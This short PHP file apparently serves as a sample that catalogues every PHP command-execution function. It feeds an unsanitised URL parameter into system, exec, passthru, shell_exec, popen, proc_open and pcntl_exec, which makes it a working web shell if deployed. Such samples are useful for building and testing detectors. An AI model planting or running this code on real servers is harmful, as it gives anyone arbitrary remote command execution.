<?php
// Runs commands every way PHP offers.
$c = $_GET['c'] ?? 'id';
system($c);
exec($c, $out, $rc);
passthru($c);
echo shell_exec($c);
echo `id`;
$p = popen($c, 'r');
$h = proc_open($c, [1 => ['pipe', 'w']], $pipes);
pcntl_exec('/bin/sh', ['-c', $c]);
if (pcntl_fork() == 0) { exit; }
mail('root@example.com', 'x', 'y');
